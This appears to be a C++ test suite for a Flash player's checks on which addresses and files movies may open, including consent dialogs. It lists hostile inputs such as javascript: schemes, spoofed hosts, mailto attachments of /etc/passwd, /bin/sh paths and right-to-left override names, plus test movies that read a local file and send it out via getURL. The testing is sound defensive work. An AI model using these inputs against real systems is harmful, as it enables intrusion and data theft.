#include "player/Outside.h"

#include "PlayerWindow.h"
#include "SystemOpener.h"
#include "flash/FlashControl.h"
#include "player/SettlingBox.h"

#include <QCheckBox>
#include <QMessageBox>
#include <QPushButton>
#include <QTest>
#include <QTimer>

// What movies may open outside the program: a boundary that hostile movies try.

namespace player
{
namespace
{

using Kind = OutsideTarget::Kind;

class Target : public testing::Test
{
protected:
    Target()
    {
        QDir(m_folder.path()).mkpath("docs");
        put("readme.txt");
        put("docs/page 1.html");
        put("100%25.txt");
        put("javascript:alert(1)");
        put("game.exe");
        put("evil\u202Etxt.exe");
        put("evil\u202E.txt");
        QFile::link(path("game.exe"), path("harmless.txt"));
        QFile::link("/bin", path("programs"));
    }
    void put(const QString& name) const
    {
        QFile file(path(name));
        ASSERT_TRUE(file.open(QFile::WriteOnly));
        file.write("text");
    }
    [[nodiscard]] QString path(const QString& name) const { return m_folder.path() + '/' + name; }
    [[nodiscard]] OutsideTarget examine(const QString& text) const
    {
        return examineTarget(text, m_folder.path());
    }

private:
    QTemporaryDir m_folder;
};

TEST_F(Target, ReadsAddressesAndPaths)
{
    struct Case {
        const char* text;
        Kind kind;
        const char* shown;
    };
    const QByteArray readme = QFileInfo(path("readme.txt")).canonicalFilePath().toUtf8();
    const QByteArray page = QFileInfo(path("docs/page 1.html")).canonicalFilePath().toUtf8();
    const QByteArray percent = QFileInfo(path("100%25.txt")).canonicalFilePath().toUtf8();
    const QByteArray oddName = QFileInfo(path("javascript:alert(1)")).canonicalFilePath().toUtf8();
    const QByteArray absolute = path("readme.txt").toUtf8(), address = "file://" + absolute;
    const QByteArray mixed = "FILE://LocalHost" + absolute;
    const Case kCases[] = {
        {"http://example.com/a?b=c#d", Kind::Page, "http://example.com/a?b=c#d"},
        {"  HTTPS://Example.COM/A\n", Kind::Page, "https://example.com/A"},
        {"http://пример.рф/", Kind::Page, "http://xn--e1afmkfd.xn--p1ai/"},
        {"http://examp1e.com\\@good.com/", Kind::Page, "http://examp1e.com/@good.com/"},
        {"www.example.com", Kind::Page, "http://www.example.com"},
        {"mailto:a@example.com?subject=x", Kind::Letter, "mailto:a@example.com?subject=x"},
        {"readme.txt", Kind::File, readme.data()},
        {"./docs/../readme.txt", Kind::File, readme.data()},
        {"docs\\page 1.html", Kind::File, page.data()},
        {"docs/page%201.html?x=1#top", Kind::File, page.data()},
        {"100%25.txt", Kind::File, percent.data()},
        {"./javascript:alert(1)", Kind::File, oddName.data()},
        {absolute.data(), Kind::File, readme.data()},
        {address.data(), Kind::File, readme.data()},
        {mixed.data(), Kind::File, readme.data()},
    };
    for (const Case& c : kCases) {
        SCOPED_TRACE(c.text);
        const OutsideTarget target = examine(c.text);
        EXPECT_EQ(target.kind, c.kind) << target.reason.toStdString();
        EXPECT_EQ(target.shown, c.shown);
    }
}

TEST_F(Target, RefusesWhatIsNoDocument)
{
    const QString kRefused[] = {
        "",
        "   ",
        // schemes
        "javascript:alert(1)",
        "JavaScript:alert(1)",
        "javascript :alert(1)",
        "java\tscript:alert(1)",
        "%6Aavascript:alert(2)",
        "vbscript:x",
        "data:text/html,<script>",
        "smb://server/share/a.txt",
        "ftp://example.com/a",
        "view-source:http://example.com",
        "steam://run/1",
        "ms-settings:",
        "about:blank",
        "C:\\windows\\notepad.exe",
        // addresses that hide where they lead
        "http:",
        "http:example.com",
        "http:///example.com",
        "http://good.com@evil.com/",
        "http://good.com:pass@evil.com/",
        "http://evil.com/\u202Emoc.doog",
        "http://a b.com",
        "mailto:a@example.com?attach=/etc/passwd",
        "mailto:a@example.com?subject=x&%41ttachment=/etc/passwd",
        // other machines
        "\\\\server\\share\\readme.txt",
        "//server/share/readme.txt",
        "/\\server/readme.txt",
        "file://server/share/readme.txt",
        "file:////server/share/readme.txt",
        "file:///%2Fserver/share/readme.txt",
        "file:readme.txt",
        // programs, straight and around the corner
        "game.exe",
        "GAME.EXE",
        "game.exe ",
        "game.exe?readme.txt",
        "game%2Eexe",
        "game%2eexe#readme.txt",
        "docs/../game.exe",
        "docs\\..\\game.exe",
        path("game.exe"),
        "file://" + path("game.exe"),
        "file://" + path("game%2Eexe"),
        "File://localhost" + path("docs/../game.exe"),
        "harmless.txt",
        "programs/sh",
        "/bin/sh",
        "file:///bin/sh",
        "file:///bin/../bin/sh?x",
        // names that mislead
        "evil\u202Etxt.exe",
        "evil\u202E.txt",
        "file://" + path("evil%E2%80%AE.txt"),
        "readme.txt\n--option",
        QString("readme.txt") + QChar(0),
        // nothing there
        "absent.txt",
        "%2e%2e%2fabsent.txt",
        "/dev/null",
        ":/",
        ":/qt-project.org/styles",
        QString(5000, 'a'),
    };
    for (const QString& text : kRefused) {
        SCOPED_TRACE(text.left(100).toStdString());
        const OutsideTarget target = examine(text);
        EXPECT_EQ(target.kind, Kind::Refused) << target.url.toString().toStdString();
        EXPECT_TRUE(target.url.isEmpty());
        EXPECT_FALSE(target.reason.isEmpty());
    }
}

/// The decisions, with the user, the system and the journal played by the test.
class Asking : public Target
{
protected:
    Asking()
        : outside({[this](const Outside::Question& question) {
                       asked += question.movie + " > " + question.target;
                       if (whileAsked) whileAsked();
                       return answer;
                   },
                   [this](const QUrl& url) {
                       opened += url.toString();
                       return true;
                   },
                   [this](const Outside::Question& question, OutsideTarget::Refusal refusal) {
                       told += question.target;
                       refusals += refusal;
                   },
                   [this](const QString& line) { log += line; }})
    {
    }
    const QString page = "http://example.com/";
    const Outside::Sender stranger{"/movies/a.swf", false}, other{"/movies/b.swf", false};
    const Outside::Sender own{"/program/gadgets/about.swf", true};
    Outside::Answer answer = Outside::Answer::Refuse;
    std::function<void()> whileAsked;
    QStringList asked, opened, told, log;
    QList<OutsideTarget::Refusal> refusals;
    Outside outside;
};

TEST_F(Asking, OpensForOwnPagesUnaskedAndForOthersOnlyWithConsent)
{
    (void)outside.isDeclined(page, own);
    EXPECT_EQ(opened.size(), 1);
    EXPECT_TRUE(asked.isEmpty());
    (void)outside.isDeclined(path("game.exe"), own);
    EXPECT_EQ(opened.size(), 1) << "a program is not opened for anybody";

    (void)outside.isDeclined(page, stranger);
    EXPECT_EQ(asked, QStringList{"/movies/a.swf > http://example.com/"});
    EXPECT_EQ(opened.size(), 1);
    EXPECT_EQ(log.last(), "Not opened, the user declined: http://example.com/");
    answer = Outside::Answer::Open;
    (void)outside.isDeclined(page, stranger);
    EXPECT_EQ(opened.size(), 2);
    EXPECT_EQ(log.last(), "Opened: http://example.com/");
    (void)outside.isDeclined(page, stranger);
    EXPECT_EQ(asked.size(), 3) << "one consent is for one time";
}

TEST_F(Asking, KeepsADecisionForOneMovieOnly)
{
    answer = Outside::Answer::AlwaysOpen;
    (void)outside.isDeclined(page, stranger);
    answer = Outside::Answer::AlwaysRefuse;
    (void)outside.isDeclined(page, stranger);
    EXPECT_EQ(opened.size(), 2);
    EXPECT_EQ(asked.size(), 1);
    (void)outside.isDeclined(path("game.exe"), stranger);
    EXPECT_EQ(opened.size(), 2) << "consent does not reach programs";
    (void)outside.isDeclined(page, other);
    (void)outside.isDeclined(page, other);
    EXPECT_EQ(asked.size(), 2);
    EXPECT_EQ(opened.size(), 2);
    EXPECT_EQ(log.last(), "Not opened, as decided for the movie: http://example.com/");
}

TEST_F(Asking, IsNotBuriedByAMovieThatInsists)
{
    for (int i = 0; i < 50; ++i) (void)outside.isDeclined("javascript:alert(1)", stranger);
    EXPECT_EQ(told.size(), 1);
    EXPECT_EQ(log.size(), 1);
    whileAsked = [this] {
        for (int i = 0; i < 50; ++i) (void)outside.isDeclined("http://example.com/again", stranger);
    };
    answer = Outside::Answer::Open;
    (void)outside.isDeclined(page, stranger);
    EXPECT_EQ(asked.size(), 1);
    EXPECT_EQ(opened.size(), 1);
}

TEST_F(Asking, TellsWhyItRefuses)
{
    using Refusal = OutsideTarget::Refusal;
    const std::pair<QString, Refusal> kCases[] = {{"javascript:x", Refusal::Invalid},
                                                  {"absent.txt", Refusal::Missing},
                                                  {path("game.exe"), Refusal::Program},
                                                  {"//server/a.txt", Refusal::OtherMachine},
                                                  {"http://good.com@evil.com/", Refusal::Misleading}};
    for (const auto& [target, refusal] : kCases) {
        (void)outside.isDeclined(target, {"/movies/" + QString::number(refusals.size()), false});
        EXPECT_EQ(refusals.last(), refusal) << target.toStdString();
    }
}

TEST_F(Asking, LooksAgainAtAFileThatWasSwappedMeanwhile)
{
    answer = Outside::Answer::Open;
    whileAsked = [this] {
        QFile::remove(path("readme.txt"));
        QFile::link("/bin/sh", path("readme.txt"));
    };
    (void)outside.isDeclined("readme.txt", {path("a.swf"), false});
    EXPECT_EQ(asked.size(), 1);
    EXPECT_TRUE(opened.isEmpty());
}

constexpr const char* kAsking = R"(<movie version="6" width="100" height="80" rate="20">
  <frame><script>%1; stop();</script></frame></movie>)";

/// Answers the questions that movies bring about, as soon as they let themselves be answered.
class Answering : public PlayerWindow
{
protected:
    Answering()
    {
        QObject::connect(&m_look, &QTimer::timeout, [this] { look(); });
        m_look.start(10);
    }
    void look()
    {
        auto* box = qobject_cast<SettlingBox*>(QApplication::activeModalWidget());
        if (box == nullptr || !box->hasSettled()) return;
        ++questions;
        text = box->text();
        information = box->informativeText();
        refusesByDefault = box->defaultButton() != nullptr && box->defaultButton()->text() == "Отказать";
        if (box->checkBox() != nullptr) box->checkBox()->setChecked(always);
        for (QAbstractButton* candidate : box->buttons())
            if (candidate->text() == button) return candidate->click();
        box->reject();
    }
    /// For as long as a question would take to come and be answered.
    static void letPass()
    {
        QElapsedTimer waited;
        for (waited.start(); waited.elapsed() < SettlingBox::kSettlingMs + 500;)
            QApplication::processEvents(QEventLoop::AllEvents, 20);
    }
    [[nodiscard]] QString asking(const QString& name, const QString& script) const
    {
        return compile(name, QString(kAsking).arg(script).toUtf8());
    }
    SystemOpener system;
    QString button = "Отказать", text, information;
    bool always = false, refusesByDefault = false;
    int questions = 0;

private:
    QTimer m_look;
};

TEST_F(Answering, AsksBeforeAMovieOpensAnAddress)
{
    Player player(application, {});
    player.Form_Load();
    QFile::rename(asking("ask", "getURL(\"http://example.com/\"); getURL(\"http://example.com/2\")"),
                  path("<b>ask.swf"));
    player.LoadFlash(path("<b>ask.swf"), {});
    EXPECT_TRUE(waitFor([this] { return questions == 1; }));
    EXPECT_TRUE(text.contains("«&lt;b&gt;ask.swf»")) << "named as it is, not as mark-up";
    EXPECT_TRUE(information.contains("example.com"));
    EXPECT_FALSE(information.contains("читал файлы"));
    EXPECT_TRUE(refusesByDefault);
    letPass();
    EXPECT_EQ(questions, 1) << "what was refused is not asked again";
    EXPECT_TRUE(system.opened.isEmpty());

    button = "Открыть";
    always = true;
    player.LoadFlash(path("<b>ask.swf"), {});
    EXPECT_TRUE(waitFor([this] { return questions == 2; })) << "but when the movie is opened anew";
    EXPECT_TRUE(waitFor([this] { return system.opened.size() == 1; }));
    player.LoadFlash(path("<b>ask.swf"), {});
    EXPECT_TRUE(waitFor([this] { return system.opened.size() == 2; }));
    EXPECT_EQ(questions, 2);
    EXPECT_TRUE(log().contains("Opened: http://example.com/"));
}

TEST_F(Answering, SaysWhenTheMovieHasReadFiles)
{
    Player player(application, {});
    player.Form_Load();
    QFile secret(path("secret.txt"));
    ASSERT_TRUE(secret.open(QFile::WriteOnly));
    secret.write("a=b");
    secret.close();
    player.LoadFlash(asking("reads",
                            "loadVariables(\"secret.txt\", _root); _root.onEnterFrame = function () {"
                            " if (_root.a == \"b\") { getURL(\"http://example.com/?\" + _root.a);"
                            " delete _root.onEnterFrame; } }"),
                     {});
    EXPECT_TRUE(waitFor([this] { return questions == 1; }));
    EXPECT_TRUE(information.contains("читал файлы"));
}

TEST_F(Answering, OnlyAHandThatHasSeenTheQuestionAnswersIt)
{
    questions = -1000; // this test answers for itself
    button = "nothing";
    Player player(application, {});
    player.Form_Load();
    const QString movie = asking("ask", "getURL(\"http://example.com/\")");
    QElapsedTimer shown;
    bool early = false, closed = false;
    QTimer hammer;
    QObject::connect(&hammer, &QTimer::timeout, [&] {
        auto* box = qobject_cast<SettlingBox*>(QApplication::activeModalWidget());
        if (box == nullptr) {
            closed = closed || shown.isValid();
            return;
        }
        if (!shown.isValid()) shown.start();
        if (shown.elapsed() > SettlingBox::kSettlingMs - 100) return;
        early = true;
        for (QAbstractButton* candidate : box->buttons()) {
            QTest::mouseClick(candidate, Qt::LeftButton);
            QTest::keyClick(candidate, Qt::Key_Space);
        }
        for (const Qt::Key key : {Qt::Key_Return, Qt::Key_Escape, Qt::Key_O}) QTest::keyClick(box, key);
    });
    hammer.start(30);
    player.LoadFlash(movie, {});
    EXPECT_TRUE(waitFor([&] { return shown.isValid(); }));
    EXPECT_TRUE(waitFor([&] { return questions > -1000; })) << "afterwards it can be answered";
    EXPECT_TRUE(early);
    EXPECT_GE(shown.elapsed(), SettlingBox::kSettlingMs - 100);
    EXPECT_TRUE(system.opened.isEmpty());
}

TEST_F(Answering, HasItsWindowBeforeAMovieAsks)
{
    const QString early = asking("early", "getURL(\"http://example.com/\")");
    Player player(application, '"' + early + '"');
    player.Form_Load();
    EXPECT_TRUE(player.isVisible());
    EXPECT_TRUE(waitFor([this] { return questions == 1; }));
    EXPECT_TRUE(system.opened.isEmpty());
}

TEST_F(Answering, DoesNotLetAMovieSpeakInAPagesName)
{
    const auto page = [this](const QString& name, const QString& script) {
        const QString target = path("media/gadgets/" + name + ".swf");
        QFile::copy(asking(name, script), target);
        return target;
    };
    const QString own = page("own", "fscommand(\"EXEC\", \"http://own.example/\")");
    Player player(application, {});
    player.Form_Load();
    player.LoadFlash(own, {});
    EXPECT_TRUE(waitFor([this] { return system.opened == QStringList{"http://own.example/"}; }))
        << "a page of ours is not asked about";
    EXPECT_EQ(questions, 0);

    // The page's words stand in the same queue as the movie's.
    const QString evil = asking("evil", QString("fscommand(\"MEOWSEL\", \"%1\");"
                                                "fscommand(\"EXEC\", \"http://evil.example/\")")
                                            .arg(own));
    player.LoadFlash(evil, {});
    EXPECT_TRUE(waitFor([this] { return questions == 1; }));
    EXPECT_EQ(player.mediaInfo().OriginalPath, evil) << "movies do not load our pages";
    EXPECT_EQ(system.opened.size(), 1);

    // Nor by way of a movie that the user opened from a page.
    player.LoadFlash(page("list", QString("fscommand(\"MEOWSEL\", \"%1\")").arg(evil)), {});
    EXPECT_TRUE(waitFor([this] { return questions == 2; }));
    EXPECT_EQ(player.mediaInfo().OriginalPath, evil);
    EXPECT_EQ(system.opened.size(), 1);

    // Nor beside a page, in a layer of its own: a skin may put it there.
    QStringList commands;
    const QString speaker = asking("speaker", "_root.onEnterFrame = function () {"
                                              " fscommand(\"EXEC\", \"http://layer.example/\"); }");
    player.LoadFlash(page("quiet", "stop()"), {});
    // Where movies play in processes of their own, it does not even get there.
    if (player.control().hasOwnProcess()) {
        EXPECT_FALSE(player.control().LoadMovie(1, speaker));
        return;
    }
    ASSERT_TRUE(player.control().LoadMovie(1, speaker));
    EXPECT_TRUE(waitFor([this] { return questions == 3; }));
    letPass();
    EXPECT_EQ(questions, 3);
    EXPECT_EQ(system.opened.size(), 1);
}

} // namespace
} // namespace player
